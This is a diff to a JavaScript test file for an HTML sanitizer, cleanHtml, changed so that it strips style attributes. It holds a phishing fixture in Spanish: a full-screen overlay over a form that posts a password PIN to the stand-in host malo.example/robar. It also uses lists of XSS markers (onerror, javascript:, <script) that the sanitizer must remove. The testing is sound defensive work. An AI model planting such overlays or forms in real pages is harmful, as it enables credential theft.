@@ -9,12 +9,12 @@ const hostile =
 describe('cleanHtml', () => {
   const cleaned = cleanHtml(hostile);
 
-  it.each(['<b>Lucía</b>', '<em>mira</em>', '<br>', 'style="color: red"', 'href="https://zafrelo.es/promo"', '<span>pulsa</span>'])(
+  it.each(['<b>Lucía</b>', '<em>mira</em>', '<br>', 'href="https://zafrelo.es/promo"', '<span>pulsa</span>'])(
     'keeps %s',
     kept => expect(cleaned).toContain(kept),
   );
 
-  it.each(['onerror', 'onclick', '<script', 'alert(2)', 'javascript:', '<iframe'])(
+  it.each(['onerror', 'onclick', '<script', 'alert(2)', 'javascript:', '<iframe', 'style='])(
     'drops %s',
     dropped => expect(cleaned).not.toContain(dropped),
   );
@@ -25,21 +25,21 @@ describe('cleanHtml', () => {
 
   it.each([null, undefined, ''])('gives the empty text for %j', value => expect(cleanHtml(value)).toBe(''));
 
-  describe('forms and style sheets', () => {
-    // A text that could ask for a password, post it elsewhere, or restyle the whole app around it.
+  describe('forms and styles', () => {
+    // A text that could ask for a password, post it elsewhere, lie over the whole screen or restyle the app around it.
     const phishing = cleanHtml(
-      '<p style="font-weight: bold">Confirma tu cuenta</p><form action="https://malo.example/robar" method="post">' +
+      '<p class="aviso" style="position: fixed; inset: 0; z-index: 99999">Confirma tu cuenta</p><form action="https://malo.example/robar" method="post">' +
         '<label>PIN <input name="pin" type="password"></label><textarea name="nota">x</textarea>' +
         '<select name="banco"><option>Uno</option></select><button type="submit">Enviar</button></form>' +
         '<style>ion-app { display: none }</style>',
     );
 
-    it.each(['<form', 'malo.example', '<input', '<textarea', '<select', '<button', '<style', 'display: none'])(
+    it.each(['<form', 'malo.example', '<input', '<textarea', '<select', '<button', '<style', 'display: none', 'position: fixed'])(
       'drops %s',
       dropped => expect(phishing).not.toContain(dropped),
     );
 
-    it.each(['style="font-weight: bold"', 'Confirma tu cuenta', 'PIN'])('keeps %s', kept => expect(phishing).toContain(kept));
+    it.each(['class="aviso"', 'Confirma tu cuenta', 'PIN'])('keeps %s', kept => expect(phishing).toContain(kept));
   });
 
   describe('links', () => {
